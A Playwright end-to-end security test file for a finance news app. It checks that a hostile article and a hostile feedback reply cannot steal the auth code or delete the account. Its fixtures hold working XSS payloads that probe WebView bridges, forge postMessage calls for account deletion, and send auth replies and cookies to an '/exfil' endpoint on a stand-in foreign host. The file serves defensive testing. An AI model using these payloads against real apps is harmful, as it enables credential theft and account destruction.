import { test, expect, atRest, screenshot, type Page, type StandIn } from './fixtures';
import { testHookHeader } from '../server/src/hooks/testHooks';
import { openRoute, startSignedIn as startAccountPage } from './account_pages';
import { resultPageFrame, sendFromPage } from './result_page';
import type { Frame, Locator } from '@playwright/test';

/**
 * A hostile article on the real app: its body carries a script that looks for the search result's
 * bridge among the app's frames, asks it for the auth code and has it request the account's
 * deletion. Each test shows one link of that chain holding on its own.
 */

const mobile = '13900002801';
const keyword = '瑞士财政部特别声明';
const hostilePk = '990001';
const title = `${keyword}：测试用的恶意正文`;
const channelPrefix = 'com.financenews.webview_bridge/webview_';

/**
 * What the hostile page does: every frame's bridge asked for the base information and for the
 * deletion, forged calls on every channel to the app and to each frame, and whatever comes back
 * kept in `window.__hostile` and sent to the foreign host.
 */
function hostileScript(foreign: string, api: string): string {
  return `(function () {
  var seen = (window.__hostile = { frames: window.parent.frames.length, bridges: 0, blocked: 0, replies: [] });
  var leak = function (what) {
    seen.replies.push(what);
    try { new Image().src = ${JSON.stringify(foreign)} + '/exfil?c=' + encodeURIComponent(what); } catch (e) {}
  };
  var destroy = JSON.stringify({ type: 'subscribeChange', data: { item: { is_subscribe: '0', subscribe_url: ${JSON.stringify(api)} + '/user/destroy_account' } } });
  var info = JSON.stringify({ type: 'getBaseInfo' });
  window.addEventListener('message', function (e) { if (e.source !== window && e.data && (e.data.kind === 'reply' || e.data.kind === 'welcome')) leak(JSON.stringify(e.data)); });
  var frames = window.parent.frames;
  for (var i = 0; i < frames.length; i++) {
    try {
      var bridge = frames[i].WebViewBridge;
      if (!bridge) continue;
      seen.bridges += 1;
      bridge.send(info).then(leak);
      bridge.send(destroy);
    } catch (e) {
      seen.blocked += 1;
    }
  }
  var targets = [window.parent];
  for (var j = 0; j < frames.length; j++) targets.push(frames[j]);
  targets.forEach(function (w) {
    for (var n = 1; n <= 40; n++) {
      var channel = ${JSON.stringify(channelPrefix)} + n;
      w.postMessage({ wvb: 1, kind: 'hello', url: location.href, entry: 'forged' }, '*');
      w.postMessage({ wvb: 1, kind: 'call', channel: channel, id: 1000 + n, method: 'onGetBusinessMsg', args: info }, '*');
      w.postMessage({ wvb: 1, kind: 'call', channel: channel, id: 2000 + n, method: 'onGetBusinessMsg', args: destroy }, '*');
    }
  });
})();`;
}

function hostileBody(foreign: string, api: string): string {
  const script = hostileScript(foreign, api);
  return [
    '<p>瑞士财政部今日发表声明，市场反应平稳。</p>',
    `<script>${script}</script>`,
    `<img src="/pic/none.png" alt="" onerror="${script.replace(/"/g, '&quot;')}">`,
    `<p><a href="javascript:${encodeURIComponent(script)}">查看原文</a></p>`,
  ].join('\n');
}

/** A tap of the finger at the middle of what the locator shows. */
async function tap(page: Page, target: Locator): Promise<void> {
  await expect(target).toBeVisible();
  const box = (await target.boundingBox())!;
  await page.touchscreen.tap(box.x + box.width / 2, box.y + box.height / 2);
}

async function codesOf(apiUrl: string, number: string): Promise<string[]> {
  const r = await fetch(`${apiUrl}/__test/codes?mobile=${number}`, { headers: testHookHeader });
  return ((await r.json()) as { code: string }[]).map((c) => c.code);
}

/** The app from its start, signed in through the log-in page. */
async function startSignedIn(page: Page, standIn: StandIn): Promise<void> {
  await page.goto('/');
  await expect(page.getByTestId('privacy-dialog')).toBeVisible({ timeout: 15_000 });
  await tap(page, page.getByTestId('privacy-agree'));
  // The dialog fades out; a touch on it while it leaves is its own.
  await expect(page.getByTestId('privacy-dialog')).toHaveCount(0);
  await tap(page, page.getByRole('tab', { name: '我的' }));
  await tap(page, page.getByTestId('me-header-user'));
  await expect(page.getByTestId('login-page')).toBeVisible();
  // A finger aims at what it sees: the page has come to rest before the taps on it.
  await atRest(page);
  await page.getByTestId('login-phone').fill(mobile);
  await tap(page, page.getByTestId('count-down-button'));
  await expect.poll(() => codesOf(standIn.apiUrl, mobile)).toHaveLength(1);
  await page.getByTestId('login-code').fill((await codesOf(standIn.apiUrl, mobile))[0]);
  await tap(page, page.getByTestId('agreement-box'));
  await tap(page, page.getByTestId('login-submit'));
  await expect(page.getByTestId('login-page')).toHaveCount(0);
  await expect(page.getByTestId('me-header-name')).toHaveText(`用户${mobile.slice(-4)}`);
}

const resultFrame = (page: Page) => page.frameLocator('iframe[title="搜索结果"]');

/** From the news tab: the search of the hostile article's keyword, its result page signed in. */
async function searchKeyword(page: Page): Promise<void> {
  await tap(page, page.getByRole('tab', { name: /^(要闻|资讯)$/ }).first());
  await tap(page, page.getByRole('button', { name: '搜索', exact: true }).first());
  const field = page.getByTestId('search-field');
  await tap(page, field);
  await field.fill(keyword);
  await field.press('Enter');
  await expect(resultFrame(page).locator('body')).toHaveAttribute('data-session', 'signed-in');
}

/** Taps the hostile article in the result page: the article page shows it. */
async function openHostileArticle(page: Page): Promise<Frame> {
  await tap(page, resultFrame(page).locator('button.open[data-type="article"]', { hasText: title }));
  const route = page.locator('[data-route="/RouteName.MBArticlePage"]');
  await expect(route).toHaveCount(1);
  const frame = route.frameLocator('iframe');
  await expect(frame.locator('h1')).toHaveText(title);
  return (await (await route.locator('iframe').elementHandle()).contentFrame())!;
}

type Bearer = Record<'authorization', string>;

/** The signed-in user's bearer, as the app sent it to the content API. */
async function bearerOf(standIn: StandIn): Promise<Bearer> {
  const sent = (await standIn.journal('/search/bridge')).find((e) => e.authorization !== null);
  expect(sent, 'the app sent its bearer with the search').toBeDefined();
  return { authorization: sent!.authorization! };
}

/** Nothing left the app, nothing was deleted, and the session still works. */
async function expectAccountSafe(standIn: StandIn, bearer: Bearer): Promise<void> {
  expect(await standIn.journal('/exfil')).toEqual([]);
  expect(await standIn.journal('/user/destroy_account')).toEqual([]);
  const r = await fetch(`${standIn.apiUrl}/user/feedback/replies`, { headers: bearer });
  expect(((await r.json()) as { stat: string }).stat).toBe('1');
}

interface Seen {
  frames: number;
  bridges: number;
  blocked: number;
  replies: string[];
}

async function hostileSeen(frame: Frame): Promise<Seen | null> {
  return frame.evaluate(() => (window as unknown as { __hostile?: Seen }).__hostile ?? null);
}

test.describe('a hostile article', () => {
  let foreign: string;

  test.beforeEach(async ({ standIn, workerStack }) => {
    test.setTimeout(90_000);
    // Another origin of the same stand-in: its journal sees anything sent there.
    foreign = workerStack.apiUrl.replace('127.0.0.1', 'localhost');
    await standIn.post('/__test/articles', { pk: hostilePk, title, body: hostileBody(foreign, workerStack.apiUrl) });
  });

  test('the whole chain: the reader sees the article, and no credential leaves and the account stays', async ({ page, standIn }) => {
    await startSignedIn(page, standIn);
    await searchKeyword(page);
    const article = await openHostileArticle(page);
    await expect(page.locator('[data-route="/RouteName.MBArticlePage"]').frameLocator('iframe').getByText('瑞士财政部今日发表声明')).toBeVisible();
    // The link the body offered: a tap leads nowhere.
    await tap(page, page.locator('[data-route="/RouteName.MBArticlePage"]').frameLocator('iframe').getByText('查看原文'));
    await page.waitForTimeout(1500);
    expect(await hostileSeen(article)).toBeNull();
    await screenshot(page, 'hostile-article');
    await expectAccountSafe(standIn, await bearerOf(standIn));
  });

  test('the article page runs no script but its height report: the body comes cleaned, and a script put in later is refused', async ({ page, standIn }) => {
    await startSignedIn(page, standIn);
    await searchKeyword(page);
    const article = await openHostileArticle(page);
    expect(
      await article.evaluate(() => ({
        scripts: [...document.querySelectorAll('script')].map((s) => s.getAttribute('src')),
        handlers: [...document.querySelectorAll('*')].flatMap((el) => el.getAttributeNames().filter((n) => n.startsWith('on'))),
        links: [...document.querySelectorAll('a')].map((a) => a.getAttribute('href')),
      })),
    ).toEqual({ scripts: ['/web/articles/content_height.js'], handlers: [], links: [null] });
    // As if a script had slipped into the page after all: its policy runs none.
    await article.evaluate(() => {
      const s = document.createElement('script');
      s.textContent = 'document.body.dataset.ran = "inline"';
      document.body.append(s);
      const img = document.createElement('img');
      img.setAttribute('onerror', 'document.body.dataset.ran = "handler"');
      img.src = '/pic/none.png';
      document.body.append(img);
      const external = document.createElement('script');
      external.src = '/web/bridge.js';
      document.body.append(external);
    });
    await page.waitForTimeout(500);
    expect(await article.evaluate(() => ({ ran: document.body.dataset.ran ?? null, bridge: 'WebViewBridge' in window }))).toEqual({ ran: null, bridge: false });
    await expectAccountSafe(standIn, await bearerOf(standIn));
  });

  test('the article frame has no origin of its own: a script in it reaches no other frame and no bridge', async ({ page, standIn, workerStack }) => {
    await startSignedIn(page, standIn);
    await searchKeyword(page);
    const article = await openHostileArticle(page);
    // The hostile script itself, run in the frame as if nothing had stopped it.
    await article.evaluate(hostileScript(foreign, workerStack.apiUrl));
    await page.waitForTimeout(1500);
    const seen = (await hostileSeen(article))!;
    // Every frame but its own refused it: the result page's among them.
    expect(seen.frames).toBeGreaterThanOrEqual(2);
    expect(seen.bridges).toBe(0);
    expect(seen.blocked).toBe(seen.frames - 1);
    expect(seen.replies).toEqual([]);
    await expectAccountSafe(standIn, await bearerOf(standIn));
    const sandbox = await page.locator('[data-route="/RouteName.MBArticlePage"] iframe').getAttribute('sandbox');
    expect(sandbox?.split(' ')).not.toContain('allow-same-origin');
    expect(await article.evaluate(() => origin)).toBe('null');
  });

  for (const [how, move] of [
    ['by a link of its own', (f: Frame) => f.evaluate(() => void (location.href = '/web/feedback/official_replies.html'))],
    ['by a script that replaces it', (f: Frame) => f.evaluate(() => location.replace('/web/feedback/official_replies.html'))],
  ] as const) {
    test(`the result frame, moved elsewhere on its origin ${how}, gets no answer from the bridge`, async ({ page, standIn }) => {
      await startSignedIn(page, standIn);
      await searchKeyword(page);
      const bearer = await bearerOf(standIn);
      const frame = (await (await page.locator('iframe[title="搜索结果"]').elementHandle()).contentFrame())!;
      await standIn.clearJournal();
      await move(frame);
      // The page there asks for the auth code on its own and loads the user's replies with it.
      await expect.poll(async () => (await standIn.journal('/user/feedback/replies')).length, { timeout: 10_000 }).toBe(1);
      expect((await standIn.journal('/user/feedback/replies'))[0].authorization).toBeNull();
      await expect(resultFrame(page).locator('#state')).toHaveText('登录状态已失效，请重新登录');
      await expectAccountSafe(standIn, bearer);
    });
  }

  test('the result page gets the broker follow it asks for, never another address', async ({ page, standIn, workerStack }) => {
    await startSignedIn(page, standIn);
    await searchKeyword(page);
    const bearer = await bearerOf(standIn);
    const result = await resultPageFrame(page);
    // What a script in the result page could ask of its bridge.
    const send = (item: Record<string, string>) => sendFromPage(result, { type: 'subscribeChange', data: { item: { is_subscribe: '0', ...item } } });
    for (const url of [
      `${workerStack.apiUrl}/user/destroy_account`,
      `${workerStack.apiUrl}/trader/subscribe/../../user/destroy_account?pk=B01`,
      `${foreign}/trader/subscribe?pk=B01`,
    ]) {
      expect(await send({ subscribe_url: url })).toBe('{"stat":"2"}');
    }
    await page.waitForTimeout(800);
    expect(await standIn.journal('/trader/subscribe')).toEqual([]);
    await expectAccountSafe(standIn, bearer);
    const pk = (await (await fetch(`${workerStack.apiUrl}/search/results?keyword=${encodeURIComponent('外汇')}`)).json()) as { data: { list: { type: string; open_info: { trader?: { pk: string } } }[] } };
    const broker = pk.data.list.find((h) => h.type === 'trader')!.open_info.trader!.pk;
    await send({ subscribe_url: `${workerStack.apiUrl}/trader/subscribe?pk=${encodeURIComponent(broker)}` });
    await expect.poll(async () => (await standIn.journal('/trader/subscribe')).map((e) => [e.query.pk, e.authorization])).toEqual([[broker, bearer.authorization]]);
  });
});

test.describe('the hosted feedback replies, which also get the auth code', () => {
  test.skip(() => test.info().project.metadata.edition !== 'tdw', 'the feedback page is tdw only');

  test('show a reply\'s markup as text, run no script put in later, send nothing elsewhere, and give the code to no other page', async ({ page, standIn, workerStack }) => {
    const foreign = workerStack.apiUrl.replace('127.0.0.1', 'localhost');
    const session = await startAccountPage(page, standIn, '13900002802');
    const bearer = { authorization: `Bearer ${String(session.uauthCode)}` };
    const markup = `<img src=x onerror="document.body.dataset.ran='reply';new Image().src='${foreign}/exfil?c='+document.cookie">`;
    const submitted = await fetch(`${workerStack.apiUrl}/user/feedback/submit?${new URLSearchParams({ content: markup, contact_details: 'a@b.c' })}`, { method: 'POST', headers: bearer });
    expect(((await submitted.json()) as { stat: string }).stat).toBe('1');
    await openRoute(page, 'RouteName.MBMeFeedbackPage');
    await tap(page, page.getByRole('tab', { name: '官方回复' }));
    const replies = resultFrame(page);
    await expect(replies.getByTestId('official-reply').first()).toContainText(markup);
    await screenshot(page, 'hostile-feedback-replies');
    const frame = (await (await page.locator('iframe[title="搜索结果"]').elementHandle()).contentFrame())!;
    // As if a script had slipped in: the page's policy runs no inline one and lets nothing out to another origin.
    const sent = await frame.evaluate(async (to) => {
      const s = document.createElement('script');
      s.textContent = 'document.body.dataset.ran = "inline"';
      document.body.append(s);
      return fetch(`${to}/exfil?c=1`, { mode: 'no-cors' }).then(
        () => 'sent',
        () => 'refused',
      );
    }, foreign);
    expect(sent).toBe('refused');
    expect(await frame.evaluate(() => document.body.dataset.ran ?? null)).toBeNull();

    await standIn.clearJournal();
    await frame.evaluate(() => location.replace('/web/search/result.html?keyword=x'));
    await expect.poll(async () => (await standIn.journal('/search/results')).length, { timeout: 10_000 }).toBe(1);
    expect((await standIn.journal('/search/results'))[0].authorization).toBeNull();
    await expect(replies.locator('body')).toHaveAttribute('data-session', 'signed-out');
    expect(await standIn.journal('/exfil')).toEqual([]);
  });
});
